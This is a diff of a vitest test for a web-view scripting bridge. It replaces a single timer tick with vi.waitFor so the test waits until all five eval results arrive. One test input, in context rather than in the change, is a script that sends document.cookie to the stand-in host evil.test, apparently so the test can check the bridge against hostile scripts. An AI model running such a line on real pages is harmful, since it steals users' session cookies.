@@ -1,4 +1,4 @@
-import { afterEach, describe, expect, it } from 'vitest';
+import { afterEach, describe, expect, it, vi } from 'vitest';
 import { WebViewScript } from '../../common/webview/web_view_script';
 import {
   APP_SDK_CONNECT,
@@ -185,7 +185,8 @@ describe('scripts from the app', () => {
     app.postMessage({ t: 'eval', id: 3, script: WebViewScript.call('alert', 'x') });
     app.postMessage({ t: 'eval', id: 4, script: 'fetch("http://evil.test/?" + document.cookie)' });
     app.postMessage({ t: 'eval', id: 5, script: 'document.title' });
-    await tick();
+    // the answers cross a message channel: a loaded machine can take longer than one timer turn
+    await vi.waitFor(() => expect(received.filter((m) => (m as { t: string }).t === 'result')).toHaveLength(5));
     expect(got).toEqual([`onToken ${text}`, 'bridge x']);
     expect(received.filter((m) => (m as { t: string }).t === 'result')).toEqual([
       { t: 'result', id: 1, ok: true, value: null },
